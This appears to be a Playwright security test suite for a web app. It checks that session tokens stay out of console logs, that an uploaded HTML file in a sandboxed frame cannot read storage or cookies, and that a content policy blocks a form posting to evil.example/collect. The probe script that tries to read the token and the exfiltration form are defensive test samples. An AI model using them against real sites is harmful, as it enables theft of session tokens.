import type { ConsoleMessage, Page } from '@playwright/test'
import { test, expect, openApp, type Standin } from './fixtures'
import { session } from './helpers'

/** Every request to either API base answers HTTP 500. */
const failEverything = (standin: Standin) =>
  standin.override([
    { path: '*', base: 'api', status: 500, body: { code: 500, msg: '服务器错误' } },
    { path: '*', base: 'op', status: 500, body: { code: 500, msg: '服务器错误' } },
  ])

/**
 * Everything the page writes to its console, each argument serialised in the page as deep as it goes (own
 * properties, non-enumerable ones included), so an object that carries the token is caught wherever it hides.
 */
function collectConsole(page: Page): string[] {
  const lines: string[] = []
  const serialise = async (msg: ConsoleMessage) => {
    const parts = await Promise.all(
      msg.args().map((a) =>
        a
          .evaluate((v) => {
            const seen = new Set<unknown>()
            const walk = (x: unknown, depth: number): unknown => {
              if (x === null || typeof x !== 'object') return typeof x === 'function' ? '[fn]' : x
              if (seen.has(x) || depth > 8) return '[seen]'
              seen.add(x)
              const out: Record<string, unknown> = {}
              let names: string[] = []
              for (let o: object | null = x as object; o && o !== Object.prototype; o = Object.getPrototypeOf(o))
                names = names.concat(Object.getOwnPropertyNames(o))
              for (const k of new Set(names)) {
                try {
                  out[k] = walk((x as Record<string, unknown>)[k], depth + 1)
                } catch {
                  /* a getter that throws holds nothing */
                }
              }
              return out
            }
            return JSON.stringify(walk(v, 0))
          })
          .catch(() => ''),
      ),
    )
    lines.push(`${msg.text()} ${parts.join(' ')}`)
  }
  page.on('console', (m) => void serialise(m))
  page.on('pageerror', (e) => lines.push(`${e.message} ${e.stack ?? ''}`))
  return lines
}

test.describe('the token stays out of the console', () => {
  for (const [route, line] of [
    ['/post/detail?id=9001', 'post detail failed'],
    ['/mine/myresume/myresume', 'base information failed'],
    ['/mine/basicinfo/basicinfo', 'education dictionary failed'],
    ['/post/company?id=31', 'company failed'],
    ['/mine/opinion/opinion', 'feedback types failed'],
  ] as const) {
    test(`${route} while every request fails`, async ({ page, standin }) => {
      const storage = await session(standin)
      const token = String(storage.token)
      expect(token.length).toBeGreaterThan(8)
      await failEverything(standin)
      const lines = collectConsole(page)
      await openApp(page, route, { storage })
      // the page has met its failure and said so
      await expect.poll(() => lines.filter((l) => l.includes(line)).length).toBeGreaterThan(0)
      await expect
        .poll(async () => (await standin.log()).filter((e) => e.headers.token === token).length)
        .toBeGreaterThan(0)
      expect(lines.filter((l) => l.includes(token)).map((l) => l.slice(0, 120))).toEqual([])
      // the failure is told by its message and status
      expect(lines.find((l) => l.includes(line))).toContain('HTTP 500')
    })
  }
})

/** A page that tries to read the app's storage from inside a frame, and shows what it got. */
const PROBE = `<!doctype html><html><body><p id="out">…</p><script>
var out = ''
try { out = 'read ' + localStorage.getItem('pv:token') } catch (e) { out = 'blocked' }
try { out += ' / parent ' + parent.localStorage.getItem('pv:token') } catch (e) { out += ' / parent blocked' }
try { out += ' / cookie ' + document.cookie } catch (e) { out += ' / cookie blocked' }
document.getElementById('out').textContent = out
</script></body></html>`

test.describe("a page of the app's origin in the web view", () => {
  test('an uploaded HTML file, served back by the file host, cannot read the token', async ({
    page,
    standin,
    request,
  }) => {
    const storage = await session(standin)
    const token = String(storage.token)
    const up = await request.post('/recapi/app/comm/aliyun/upload', {
      headers: { token },
      multipart: { file: { name: 'probe.html', mimeType: 'text/html', buffer: Buffer.from(PROBE) } },
    })
    const address = new URL(JSON.parse(await up.text()).data as string)
    expect(address.pathname).toMatch(/^\/files\/uploads\/.+\.html$/)
    await openApp(page, `/other/webview?url=${encodeURIComponent(address.pathname)}`, { storage })
    const frame = page.locator('section.page-frame[aria-hidden="false"] iframe.web-view-frame')
    await expect(frame).toHaveAttribute('src', address.href)
    const out = page.frameLocator('section.page-frame[aria-hidden="false"] iframe.web-view-frame').locator('#out')
    await expect(out).toHaveText('blocked / parent blocked / cookie blocked')
    expect(await frame.getAttribute('sandbox')).not.toContain('allow-same-origin')
  })
})

test.describe('the content policy', () => {
  const POLICY = "object-src 'none'; base-uri 'none'; form-action 'self'"

  /** What the policy refuses in this document: a form posting elsewhere, a <base>, a plug-in object. */
  const refusals = (doc: import('@playwright/test').Frame | Page) =>
    doc.evaluate(async () => {
      const seen: string[] = []
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective))
      const form = document.createElement('form')
      form.action = 'https://evil.example/collect'
      form.method = 'post'
      form.target = '_blank'
      document.body.appendChild(form)
      form.submit()
      const base = document.createElement('base')
      base.href = 'https://evil.example/'
      document.head.appendChild(base)
      const obj = document.createElement('object')
      obj.data = 'https://evil.example/x.swf'
      document.body.appendChild(obj)
      for (let i = 0; i < 50 && seen.length < 3; i++) await new Promise((r) => setTimeout(r, 20))
      return seen.sort()
    })

  test('the built app page and its local pages carry it, and it holds', async ({ page, context }) => {
    const foreign: string[] = []
    await context.route('https://evil.example/**', (r) => {
      foreign.push(r.request().url())
      return r.fulfill({ body: '' })
    })
    await openApp(page, '/setup/index')
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', POLICY)
    expect(await refusals(page)).toEqual(['base-uri', 'form-action', 'object-src'])
    for (const local of ['index.html', 'setface.html', 'surepay.html', 'question.html', 'questionDetails.html']) {
      await page.goto('/hybrid/html/' + local)
      await expect(page.locator('meta[http-equiv="Content-Security-Policy"]'), local).toHaveAttribute('content', POLICY)
      expect(await refusals(page), local).toEqual(['base-uri', 'form-action', 'object-src'])
    }
    expect(foreign).toEqual([])
  })

  test('a page framed in an origin of its own shows no dialogs of its own over the app', async ({ page, standin }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    await openApp(page, `/other/webview?url=${encodeURIComponent('/www/use_agreement.html')}`, {
      storage: await session(standin),
    })
    const view = page.locator('section.page-frame[aria-hidden="false"] iframe.web-view-frame')
    await expect(view).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-popups')
    const framedPage = () => page.frames().find((f) => f.url().includes('/www/use_agreement.html'))
    await expect
      .poll(() =>
        framedPage()
          ?.evaluate(() => document.readyState)
          .catch(() => ''),
      )
      .toBe('complete')
    await framedPage()!.evaluate(() => {
      alert('请输入银行卡密码')
      return confirm('确认?')
    })
    // the app's own dialogs still show
    await page.evaluate(() => alert('app'))
    await expect.poll(() => dialogs).toEqual(['app'])
  })
})
